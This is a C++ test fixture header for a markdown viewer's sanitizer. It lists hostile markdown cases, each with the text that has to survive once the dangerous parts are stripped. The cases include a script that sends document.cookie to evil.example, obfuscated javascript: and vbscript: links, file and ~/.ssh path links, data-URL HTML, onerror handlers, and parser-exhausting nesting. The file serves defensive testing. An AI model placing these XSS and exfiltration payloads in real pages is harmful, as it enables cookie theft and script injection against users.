#pragma once

#include <ostream>
#include <string>
#include <vector>

namespace quillmere::test {

// Markdown that tries to make the view fetch, run or open something by being shown.
struct HostileMarkdown {
    const char* name;
    std::string markdown;
    // Text that must still be readable once the hostile parts are gone.
    std::string keeps;
};

inline void PrintTo(const HostileMarkdown& input, std::ostream* out)
{
    *out << input.name;
}

inline std::vector<HostileMarkdown> hostileMarkdown()
{
    return {
        {"scriptBlock", "<script>fetch('http://evil.example/?' + document.cookie)</script>\n\nafter", "after"},
        {"inlineScript", "before <script>alert(1)</script> after", "before"},
        {"rawRemoteImage", "<img src=http://evil.example/pixel.png> seen", "seen"},
        {"rawImageInline", "text <img src=\"http://evil.example/p.png\" onerror=\"alert(1)\"> more", "more"},
        {"iframe", "<iframe src=\"https://evil.example/frame\"></iframe>\n\nbelow", "below"},
        {"styleWithRemoteUrl", "<style>p { background: url(http://evil.example/bg.png) }</style>\n\nstyled", "styled"},
        {"rawAnchor", "<a href=\"javascript:alert(1)\" onclick=\"alert(2)\">click</a>", "click"},
        {"javascriptLink", "[click me](javascript:alert(1))", "click me"},
        {"javascriptLinkInCapitals", "[click me](JaVaScRiPt:alert(1))", "click me"},
        {"javascriptLinkWithEntity", "[click me](jav&#x61;script:alert(1))", "click me"},
        {"javascriptLinkWithSpace", "[click me](< javascript:alert(1)>)", "click me"},
        {"javascriptAutolink", "<javascript:alert(1)>", "alert(1)"},
        {"vbscriptLink", "[x](vbscript:msgbox(1))", "x"},
        {"fileLink", "[passwords](file:///etc/passwd)", "passwords"},
        {"dataLink", "[page](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)", "page"},
        {"dataImageLink", "[picture](data:image/png;base64,iVBORw0KGgo=)", "picture"},
        {"ftpLink", "[archive](ftp://evil.example/a.tar)", "archive"},
        {"relativeLink", "[up](../../.ssh/id_rsa)", "up"},
        {"remoteImage", "![tracking pixel](https://evil.example/pixel.png?who=me)", "tracking pixel"},
        {"dataUrlImage", "![red dot](data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==)", "red dot"},
        {"fileImage", "![secret](file:///etc/hostname)", "secret"},
        {"referenceImage", "![logo][1]\n\n[1]: http://evil.example/logo.png", "logo"},
        {"imageInsideLink", "[![badge](http://evil.example/b.svg)](https://example.org/)", "badge"},
        {"wwwAutolink", "see www.evil.example/path for more", "www.evil.example/path"},
        {"deepQuotes", std::string(1000, '>') + " deep", "deep"},
        {"deepLists", [] {
             std::string nested;
             for (int depth = 0; depth < 500; ++depth)
                 nested += std::string(static_cast<std::size_t>(depth) * 2, ' ') + "- level\n";
             return nested;
         }(), "level"},
        {"notUtf8", "caf\xc3 \xff\xfe [x](http://example.org/\xff)", "caf"},
    };
}

} // namespace quillmere::test
